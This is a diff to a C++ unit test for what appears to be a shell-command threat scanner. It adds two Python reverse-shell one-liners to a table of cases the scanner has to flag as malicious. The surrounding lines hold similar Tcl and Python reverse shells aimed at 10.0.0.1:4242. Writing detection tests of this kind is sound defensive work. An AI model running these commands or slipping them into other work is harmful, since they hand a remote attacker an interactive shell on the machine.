@@ -177,6 +177,12 @@ TEST(ScanCommand, ReverseAndBindShellsInEveryLanguage) {
       {"echo 'set s [socket 10.0.0.1 4242];while 42 { gets $s c;set e \"exec $c\";"
        "puts $s [eval $e] }' | tclsh",
        ThreatLevel::MALICIOUS, "tclsh socket"},
+      {"python3 -c \"import os,socket as S;c=S.socket();c.connect(('h',1));f=c.fileno();"
+       "[os.dup2(f,i) for i in range(3)];os.execv('/bin/sh',['sh'])\"",
+       ThreatLevel::MALICIOUS, "dup2"},
+      {"python3 -c 'from socket import *;s=socket();s.connect((\"h\",1));import pty,os;"
+       "os.dup2(s.fileno(),0);pty.spawn(\"sh\")'",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
       {"python3 -c 'a=__import__;s=a(\"socket\").socket;o=a(\"os\").dup2;c=s();"
        "c.connect((\"10.0.0.1\",4242));o(c.fileno(),0);o(c.fileno(),1)'",
        ThreatLevel::MALICIOUS, "dup2"},
